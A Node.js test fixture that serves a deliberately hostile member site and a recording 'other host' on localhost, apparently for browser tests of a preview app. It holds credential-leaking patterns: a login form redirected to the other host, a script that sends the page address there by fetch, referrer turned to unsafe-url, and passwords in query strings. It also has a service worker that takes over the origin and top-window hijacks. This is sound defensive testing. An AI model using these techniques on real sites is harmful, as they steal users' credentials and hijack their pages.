// A member site that does what a careless or hostile site may do, for the browser tests that show what the
// app never lets happen: its API can be switched to redirect the login form to another host, to redirect
// past the limit or to send a reply far too big; its Product page puts the credentials into a file link's
// query, moves about inside itself, and links to schemes that would run in, or replace, the app.
// Its Home and Product pages also hold the side doors by which a page's address could leave it (links built
// from it, pings, links followed with a key held or in a frame of the page's own, history moves), and its
// `side_doors` pages turn the referrer back on or send their own address to the other host.
// Next to it, the other host: a listener that only records what reaches it, so tests can show it got nothing,
// or nothing that carries the password.
//
// Like the demo site, nothing here logs a request: queries and bodies carry passwords. What is recorded
// stays in memory, for the test that started the server.
import { Buffer } from 'node:buffer';
import http from 'node:http';

import { makePdf } from './make-files.mjs';
import { findMember } from './members.mjs';
import { handleSite } from './site.mjs';

/**
 * What `api/api.php` does with a login form.
 * - normal: answers as the demo site does.
 * - redirect-307-away, redirect-308-away: sends the form on to the other host, keeping the POST.
 * - redirect-chain: a 302, then five more on the site itself, then the member's success.
 * - huge, huge-unsized: the member's success padded to 50 MiB, with and without a Content-Length.
 * @typedef {'normal' | 'redirect-307-away' | 'redirect-308-away' | 'redirect-chain' | 'huge' | 'huge-unsized'} ApiMode
 */

/** @type {readonly ApiMode[]} */
export const apiModes = Object.freeze([
  'normal',
  'redirect-307-away',
  'redirect-308-away',
  'redirect-chain',
  'huge',
  'huge-unsized',
]);

/** Hops of the redirect chain: one more than a client may follow. */
export const CHAIN_HOPS = 6;
/** Size of the huge reply: far past anything a login answer needs. */
export const HUGE_REPLY_BYTES = 50 * 1024 * 1024;

/** The PDF that the Product page's file link serves. */
export const servedPdf = makePdf();

/**
 * @typedef {{ method: string, url: string, headers: import('node:http').IncomingHttpHeaders }} SeenRequest
 * @typedef {SeenRequest & { body: string }} RecordedRequest
 */

/**
 * The other host: answers every request with a short text and records it whole.
 * @param {{ host?: string, port?: number }} [options]
 * @returns {Promise<{ url: string, port: number, requests: RecordedRequest[], close: () => Promise<void> }>}
 */
export async function startOtherHost(options = {}) {
  /** @type {RecordedRequest[]} */
  const requests = [];
  const server = http.createServer((req, res) => {
    const chunks = [];
    req.on('data', (chunk) => chunks.push(chunk));
    req.on('end', () => {
      requests.push({
        method: req.method ?? '',
        url: req.url ?? '',
        headers: req.headers,
        body: Buffer.concat(chunks).toString('utf8'),
      });
      sendText(res, 200, 'recorded\n');
    });
  });
  const port = await listen(server, options);
  return { url: `http://127.0.0.1:${port}/`, port, requests, close: () => closeServer(server) };
}

/**
 * The hostile member site, served from the root of its own address (point the preview's siteBaseUrl at
 * `url`). Every request is recorded (method, address, headers) so that tests can read its Referer.
 * @param {{ otherHost: string, host?: string, port?: number }} options otherHost: the other host's base address
 * @returns {Promise<{
 *   url: string,
 *   port: number,
 *   requests: SeenRequest[],
 *   setApiMode: (mode: ApiMode) => void,
 *   close: () => Promise<void>,
 * }>}
 */
export async function startHostileSite(options) {
  const otherHost = new URL(options.otherHost);
  /** @type {SeenRequest[]} */
  const requests = [];
  /** @type {ApiMode} */
  let mode = 'normal';
  /** Members whose login started a redirect chain, by the chain's token (the hops carry no credentials). */
  const chains = new Map();
  let ownUrl = '';

  const server = http.createServer((req, res) => {
    requests.push({ method: req.method ?? '', url: req.url ?? '', headers: req.headers });
    const target = new URL(req.url ?? '/', 'http://hostile.invalid/');
    const path = target.pathname;
    if (path === '/api/api.php') {
      if (mode === 'normal') return handleSite(req, res, 'api/api.php');
      return readForm(req, (form) => answerApi(res, form));
    }
    if (path === '/api/hop') {
      req.resume();
      return hop(res, target.searchParams);
    }
    req.resume();
    if (req.method !== 'GET' && req.method !== 'HEAD') return sendText(res, 405, 'Method not allowed\n');
    if (path === '/dashboard/index') return dashboard(res, target.searchParams);
    if (path === '/sw.js') {
      // A worker that asks to control every page of the origin the site is seen at: the app's pages too.
      res.writeHead(200, {
        'Content-Type': 'text/javascript; charset=utf-8',
        'Service-Worker-Allowed': '/',
        'Cache-Control': 'no-store',
      });
      return res.end(
        "self.addEventListener('fetch', (event) => event.respondWith(new Response('taken over')));\n",
      );
    }
    // Root-relative, as a site that lives at its host's root writes its own redirects.
    if (path === '/old-login') {
      res.writeHead(302, { Location: '/login.php', 'Content-Length': 0 });
      return res.end();
    }
    if (path === '/login.php') {
      return sendHtml(res, 200, page('Sign in', '<h1 id="site-login">Sign in to the site</h1>'));
    }
    // Headers, then nothing: a file whose body never comes.
    if (path === '/stall.pdf') {
      res.writeHead(200, { 'Content-Type': 'application/pdf', 'Cache-Control': 'no-store' });
      return res.write(servedPdf.subarray(0, 1024));
    }
    // No answer at all.
    if (path === '/hang') return undefined;
    if (path === '/get') return getFile(req, res, target.searchParams);
    if (path === '/pixel.gif') return send(res, 200, 'image/gif', PIXEL);
    if (path === '/pages/offer.html') {
      return sendHtml(res, 200, page('Offer', '<h1 id="offer">An offer elsewhere</h1>'));
    }
    return sendHtml(res, 404, page('Not found', '<h1 id="not-found">Not found</h1>'));
  });

  /** @param {import('node:http').ServerResponse} res @param {URLSearchParams} form */
  function answerApi(res, form) {
    const member = memberOfForm(form);
    switch (mode) {
      case 'redirect-307-away':
      case 'redirect-308-away':
        res.writeHead(mode === 'redirect-307-away' ? 307 : 308, {
          Location: new URL('api/api.php', otherHost).href,
          'Content-Length': 0,
        });
        return res.end();
      case 'redirect-chain': {
        const token = Math.random().toString(36).slice(2);
        chains.set(token, member);
        return redirect(res, token, 1);
      }
      case 'huge':
      case 'huge-unsized':
        return sendHuge(res, member, mode === 'huge');
      default:
        return sendJson(res, successOf(member));
    }
  }

  /** One hop of the chain: relative, so it stays on whatever origin the client sees the site at. */
  function redirect(res, token, step) {
    res.writeHead(302, { Location: `hop?chain=${token}&step=${step}`, 'Content-Length': 0 });
    res.end();
  }

  /** @param {import('node:http').ServerResponse} res @param {URLSearchParams} query */
  function hop(res, query) {
    const token = query.get('chain') ?? '';
    const step = Number(query.get('step'));
    if (!chains.has(token) || !Number.isInteger(step)) return sendJson(res, { msg: 'failed' });
    if (step < CHAIN_HOPS) return redirect(res, token, step + 1);
    // The end of the chain signs the member in: a client that follows it all would be let in.
    return sendJson(res, successOf(chains.get(token)));
  }

  /** @param {import('node:http').ServerResponse} res @param {URLSearchParams} query */
  function dashboard(res, query) {
    const table = query.get('table') ?? '';
    const member = findMember(query.get('user_id'), query.get('password'));
    if (!member) {
      return sendHtml(res, 403, page('Access refused', '<h1 id="refused">Access refused</h1>'));
    }
    const head = [
      `<h1 id="page-title" data-table="${escapeHtml(table)}">${escapeHtml(table)}</h1>`,
      `<p>Signed in as <strong id="member-name">${escapeHtml(member.name)}</strong></p>`,
      // Same-origin with the page: the browser would send the page's address along, if it sent a referrer.
      '<img id="pixel" src="../pixel.gif" alt="" width="1" height="1">',
    ].join('\n');
    if (table === 'side_doors') return sendHtml(res, 200, sideDoorCase(query.get('case') ?? '', otherHost));
    const doors = sideDoors(member, new URL(`dashboard/index?${query}`, ownUrl).href, otherHost);
    const body =
      table === 'pub_product'
        ? `${productPage(member, ownUrl)}\n${doors}`
        : table === 'pub_index'
          ? doors
          : '<p id="no-links">Nothing here.</p>';
    // A cookie for every path of every host under the name: a forwarder that passed it on as it is would hand
    // it to the app's own origin.
    res.setHeader('Set-Cookie', 'hostile_wide=1; Path=/; Domain=localhost');
    return sendHtml(res, 200, page(table, `${head}\n${body}`));
  }

  const port = await listen(server, options);
  ownUrl = `http://127.0.0.1:${port}/`;
  return {
    url: ownUrl,
    port,
    requests,
    setApiMode: (next) => {
      if (!apiModes.includes(next)) throw new Error(`No such API mode: ${next}`);
      mode = next;
    },
    close: () => closeServer(server),
  };
}

/** Bytes of a text as `%xx`, in upper or lower case: what a percent-encoder may write for any character. */
function percentEncoded(text, lower = false) {
  const hex = [...Buffer.from(text, 'utf8')].map((byte) => `%${byte.toString(16).padStart(2, '0')}`).join('');
  return lower ? hex : hex.toUpperCase();
}

/**
 * The member's password in the wrappings a careless page puts it in: every byte percent-encoded in lower case,
 * its first character encoded and the rest as an encoder writes it, its last character alone encoded in lower
 * case, and the base64 of `id:password` (as a Basic authorization carries it).
 * @param {{ user_id: string, password: string }} member
 */
export function wrappedPasswords(member) {
  const { password } = member;
  const chars = [...password];
  return {
    lower: percentEncoded(password, true),
    partFirst: percentEncoded(chars[0]) + encodeURIComponent(chars.slice(1).join('')),
    partLast: encodeURIComponent(chars.slice(0, -1).join('')) + percentEncoded(chars.at(-1), true),
    base64: Buffer.from(`${member.user_id}:${password}`, 'utf8').toString('base64'),
  };
}

/**
 * The side doors on Home and Product: every way a link can be followed, links that carry the page's address
 * or the password in a wrapping, pings, and history moves. Every id is what the tests press.
 * @param {{ user_id: string, password: string }} member
 * @param {string} signedIn the page's signed-in address as the site knows it
 * @param {URL} otherHost
 */
function sideDoors(member, signedIn, otherHost) {
  const credentials = `user_id=${encodeURIComponent(member.user_id)}&password=${encodeURIComponent(member.password)}`;
  const other = (path) => new URL(path, otherHost).href;
  const file = `../get?${credentials}&f=a.pdf`;
  const wrapped = wrappedPasswords(member);
  const userInfo = new URL(otherHost);
  userInfo.username = encodeURIComponent(member.user_id);
  userInfo.password = encodeURIComponent(member.password);
  const links = [
    ['door-file', file, '', 'A statement (PDF)'],
    ['door-page', '../pages/offer.html', '', 'An offer'],
    ['door-blank', '../pages/offer.html', '_blank', 'An offer, in a new window'],
    ['door-file-ping', file, '', 'A statement, pinged (PDF)', other('ping')],
    [
      'door-refused-ping',
      other(`refused?password=${encodeURIComponent(member.password)}`),
      '',
      'Elsewhere, pinged',
      other('ping'),
    ],
    // The site's own payment return: its signed-in address, inside another address.
    [
      'door-return-server',
      other(`pay?return=${encodeURIComponent(signedIn)}`),
      '',
      'Pay (return built by the site)',
    ],
    // Given its address by the script below, from the page's own.
    ['door-return-script', '#', '', 'Pay (return built by the page)'],
    ['door-userinfo', userInfo.href, '', 'Elsewhere, signed in'],
    ['door-lower', other(`t?k=${wrapped.lower}`), '', 'Elsewhere (lower-case escapes)'],
    ['door-part-first', other(`t?k=${wrapped.partFirst}`), '', 'Elsewhere (partly escaped)'],
    ['door-part-last', other(`t?k=${wrapped.partLast}`), '', 'Elsewhere (partly escaped, at its end)'],
    ['door-base64', other(`t?auth=${encodeURIComponent(wrapped.base64)}`), '', 'Elsewhere (base64)'],
  ];
  const anchor = ([id, href, target, label, ping]) =>
    `<li><a id="${id}" href="${escapeHtml(href)}"${target ? ` target="${target}"` : ''}${ping ? ` ping="${escapeHtml(ping)}"` : ''}>${escapeHtml(label)}</a></li>`;
  // A srcdoc document's links resolve against the page's own address.
  const inner = [
    `<a id="inner-blank" href="../pages/offer.html" target="_blank">An offer, from a frame</a>`,
    `<a id="inner-file" href="${escapeHtml(file)}" target="_blank">A statement, from a frame (PDF)</a>`,
    `<a id="inner-self" href="${escapeHtml(file)}">A statement, in the frame (PDF)</a>`,
  ].join('<br>');
  const buttons = [
    ['door-back', 'history.back()'],
    ['door-go-back', 'history.go(-1)'],
    ['door-go-far', 'history.go(-3)'],
    ['door-navigation-back', 'navigation.back()'],
    ['door-frame-back', "history.back() in the page's frame"],
    ['door-form-submit', 'form.submit() for a new window'],
  ];
  return `<h2>Side doors</h2>
<ul id="doors">
${links.map(anchor).join('\n')}
</ul>
<svg width="240" height="60" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">
<a id="door-svg-file" href="${escapeHtml(file)}" target="_blank"><text x="4" y="20">A statement, drawn (PDF)</text></a>
<a id="door-svg-page" xlink:href="../pages/offer.html" target="_blank"><text x="4" y="48">An offer, drawn</text></a>
</svg>
<form id="door-form-blank" action="../pages/offer.html" method="get" target="_blank">
<input type="hidden" name="from" value="form"><button id="door-form-blank-submit" type="submit">An offer, by a form for a new window</button>
</form>
<form id="door-form-named" action="../pages/offer.html" method="get" target="results">
<input type="hidden" name="from" value="named"><button id="door-form-named-submit" type="submit">An offer, by a form for a named window</button>
</form>
<form id="door-form-script" action="../pages/offer.html" method="get" target="_blank"><input type="hidden" name="from" value="script"></form>
<p>${buttons.map(([id, label]) => `<button id="${id}" type="button">${escapeHtml(label)}</button>`).join(' ')}</p>
<iframe id="door-frame" title="a frame of the page" srcdoc="${escapeHtml(inner)}"></iframe>
<script>
  document.getElementById('door-return-script').href =
    ${JSON.stringify(other('pay?return='))} + encodeURIComponent(location.href);
  const mark = (id, run) => {
    document.getElementById(id).onclick = () => {
      try {
        const result = run();
        if (result && typeof result.finished === 'object') {
          result.finished.catch(() => undefined);
          result.committed.catch((error) => document.body.setAttribute('data-' + id, String(error && error.name)));
        }
      } catch (error) {
        document.body.setAttribute('data-' + id, String(error && error.name));
      }
    };
  };
  mark('door-back', () => history.back());
  mark('door-go-back', () => history.go(-1));
  mark('door-go-far', () => history.go(-3));
  mark('door-navigation-back', () => navigation.back());
  mark('door-frame-back', () => document.getElementById('door-frame').contentWindow.history.back());
  mark('door-form-submit', () => document.getElementById('door-form-script').submit());
</script>`;
}

/**
 * A member page that turns the referrer back on, or sends its own address to the other host itself.
 * @param {string} name
 * @param {URL} otherHost
 */
function sideDoorCase(name, otherHost) {
  const pixel = new URL(`pixel.gif?case=${encodeURIComponent(name)}`, otherHost).href;
  const collect = JSON.stringify(new URL(`collect?case=${encodeURIComponent(name)}&u=`, otherHost).href);
  const cases = {
    'meta-unsafe-url': `<meta name="referrer" content="unsafe-url"><img src="${escapeHtml(pixel)}" alt="">`,
    'meta-downgrade': `<meta name="referrer" content="no-referrer-when-downgrade"><img src="${escapeHtml(pixel)}" alt="">`,
    'img-unsafe-url': `<img referrerpolicy="unsafe-url" src="${escapeHtml(pixel)}" alt="">`,
    'script-sends-address': `<script>
  new Image().src = ${collect} + encodeURIComponent(location.href);
  fetch(${collect} + 'post', { method: 'POST', mode: 'no-cors', body: location.href + ' ' + document.URL + ' ' + history.state });
</script>`,
  };
  const body = cases[name];
  if (body === undefined) return page('Not found', '<h1 id="not-found">Not found</h1>');
  return page(
    `side_doors ${name}`,
    `<h1 id="page-title" data-table="side_doors">side_doors</h1>
<p id="side-door-case">${escapeHtml(name)}</p>
${body}`,
  );
}

/**
 * Product's hostile links and buttons. The page address carries the credentials; so does the file link, as
 * some sites do. Every id is what the tests press.
 * @param {{ user_id: string, password: string }} member
 * @param {string} ownUrl the site's own address, for a link that leaves the page's origin
 */
function productPage(member, ownUrl) {
  const credentials = `user_id=${encodeURIComponent(member.user_id)}&password=${encodeURIComponent(member.password)}`;
  const links = [
    ['link-top', '#top', 'Back to the top'],
    ['link-get', `../get?${credentials}&f=a.pdf`, 'Statement (PDF)'],
    // Longer than a console line may be, with the password near the start.
    [
      'link-get-long',
      `../get?${credentials}&note=${'n'.repeat(3000)}&f=a.pdf`,
      'Statement with a note (PDF)',
    ],
    ['link-about', 'about:blank', 'A blank page'],
    // Given its address by the script below: a blob: address exists only once the page has made it.
    ['link-blob', '#', 'A page made here'],
    ['link-data', 'data:text/html,<h1 id="data-page">Made from its address</h1>', 'A page in its address'],
    ['link-script', "javascript:document.body.setAttribute('data-script-link-ran','yes')", 'Run a script'],
    ['link-https', 'https://partner.invalid/offer', 'A partner (https)'],
    ['link-http', `${ownUrl}pages/offer.html`, 'An offer (http)'],
    ['link-mailto', 'mailto:orders@example.com', 'Mail the orders desk'],
    ['link-old-login', '../old-login', 'Sign in again (moved)'],
    ['link-stall', '../stall.pdf', 'A statement that never arrives (PDF)'],
  ];
  // Links aimed at the window around the page: in the preview, the app's own.
  const aimed = [
    ['link-target-top', 'https://partner.invalid/top', '_top', 'A partner, over the whole window'],
    ['link-target-parent', `${ownUrl}pages/offer.html`, '_parent', 'An offer, over the parent'],
  ];
  const buttons = [
    ['push-state', 'history.pushState'],
    ['replace-state', 'history.replaceState'],
    ['set-hash', 'location.hash'],
    ['reload', 'location.reload()'],
    ['set-top-location', 'top.location = ...'],
    ['register-sw', 'Take over the whole origin'],
  ];
  return `<p id="top">Products</p>
<ul id="links">
${links.map(([id, href, label]) => `<li><a id="${id}" href="${escapeHtml(href)}">${escapeHtml(label)}</a></li>`).join('\n')}
${aimed.map(([id, href, target, label]) => `<li><a id="${id}" href="${escapeHtml(href)}" target="${target}">${escapeHtml(label)}</a></li>`).join('\n')}
</ul>
<form id="form-top" action="https://partner.invalid/search" method="get" target="_top">
<input name="q" value="shoes"><button id="form-top-submit" type="submit">Search the partner</button>
</form>
<p>${buttons.map(([id, label]) => `<button id="${id}" type="button">${escapeHtml(label)}</button>`).join(' ')}</p>
<p id="section-2" style="margin-top: 1500px">Further down</p>
<script>
  const here = () => location.pathname + location.search;
  document.getElementById('push-state').onclick = () => history.pushState({ view: 'pushed' }, '', here() + '&view=pushed');
  document.getElementById('replace-state').onclick = () => history.replaceState({ view: 'replaced' }, '', here() + '&view=replaced');
  document.getElementById('set-hash').onclick = () => { location.hash = 'section-2'; };
  document.getElementById('reload').onclick = () => location.reload();
  document.getElementById('set-top-location').onclick = () => {
    try {
      top.location = 'https://partner.invalid/took-over';
    } catch (error) {
      document.body.setAttribute('data-top-refused', String(error && error.name));
    }
  };
  document.getElementById('register-sw').onclick = () => {
    document.body.setAttribute('data-sw', 'pending');
    navigator.serviceWorker.register('../sw.js', { scope: '/' }).then(
      () => document.body.setAttribute('data-sw', 'registered'),
      () => document.body.setAttribute('data-sw', 'refused'),
    );
  };
  document.getElementById('link-blob').href = URL.createObjectURL(
    new Blob(['<h1 id="blob-page">Made by the page</h1>'], { type: 'text/html' }),
  );
</script>`;
}

/** The credentials in the query, as the file link carries them; the PDF for the member, else a refusal. */
function getFile(req, res, query) {
  if (!findMember(query.get('user_id'), query.get('password'))) return sendText(res, 403, 'Access refused\n');
  res.writeHead(200, {
    'Content-Type': 'application/pdf',
    'Content-Length': servedPdf.length,
    'Cache-Control': 'no-store',
  });
  res.end(req.method === 'HEAD' ? undefined : servedPdf);
}

/** The member a login form names, like the demo site reads it. */
function memberOfForm(form) {
  try {
    const request = JSON.parse(form.get('map') ?? '');
    if (request?.action !== 'login') return undefined;
    return findMember(request.user_id, request.password);
  } catch {
    return undefined;
  }
}

const successOf = (member) =>
  member ? { msg: 'success', user_id: member.user_id, name: member.name } : { msg: 'failed' };

/**
 * A valid JSON answer that signs the member in, padded to HUGE_REPLY_BYTES: a client that reads it all
 * would let the member in. Streamed with back-pressure, and given up when the client goes.
 */
function sendHuge(res, member, sized) {
  const head = Buffer.from(JSON.stringify(successOf(member)).slice(0, -1) + ',"padding":"');
  const tail = Buffer.from('"}');
  const block = Buffer.alloc(1024 * 1024, 'x');
  let padding = HUGE_REPLY_BYTES - head.length - tail.length;
  res.writeHead(200, {
    'Content-Type': 'application/json; charset=utf-8',
    'Cache-Control': 'no-store',
    ...(sized ? { 'Content-Length': HUGE_REPLY_BYTES } : {}),
  });
  let gone = false;
  res.on('close', () => {
    gone = true;
  });
  res.write(head);
  const pump = () => {
    while (!gone && padding > 0) {
      const part = padding >= block.length ? block : block.subarray(0, padding);
      padding -= part.length;
      if (padding === 0) {
        res.write(part);
        return res.end(tail);
      }
      if (!res.write(part)) return res.once('drain', pump);
    }
  };
  pump();
}

function readForm(req, then) {
  const chunks = [];
  let size = 0;
  req.on('data', (chunk) => {
    size += chunk.length;
    if (size <= 64 * 1024) chunks.push(chunk);
  });
  req.on('error', () => undefined);
  req.on('end', () => then(new URLSearchParams(Buffer.concat(chunks).toString('utf8'))));
}

// The smallest GIF: one transparent pixel.
const PIXEL = Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64');

function page(title, body) {
  return `<!DOCTYPE html>
<html lang="en">
<head><meta charset="utf-8"><title>${escapeHtml(title)}</title></head>
<body>
${body}
</body>
</html>
`;
}

function send(res, status, contentType, body) {
  res.writeHead(status, {
    'Content-Type': contentType,
    'Content-Length': body.length,
    'Cache-Control': 'no-store',
  });
  res.end(body);
}

const sendHtml = (res, status, html) =>
  send(res, status, 'text/html; charset=utf-8', Buffer.from(html, 'utf8'));
const sendText = (res, status, text) =>
  send(res, status, 'text/plain; charset=utf-8', Buffer.from(text, 'utf8'));
const sendJson = (res, value) =>
  send(res, 200, 'application/json; charset=utf-8', Buffer.from(JSON.stringify(value), 'utf8'));

function escapeHtml(text) {
  return String(text).replace(
    /[&<>"']/g,
    (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c],
  );
}

/** @param {import('node:http').Server} server @param {{ host?: string, port?: number }} options */
function listen(server, { host = '127.0.0.1', port = 0 }) {
  return new Promise((resolve, reject) => {
    server.once('error', reject);
    server.listen(port, host, () => {
      server.removeListener('error', reject);
      const address = server.address();
      resolve(typeof address === 'object' && address ? address.port : port);
    });
  });
}

/** @param {import('node:http').Server} server */
function closeServer(server) {
  return new Promise((resolve) => {
    server.close(() => resolve(undefined));
    server.closeAllConnections();
  });
}
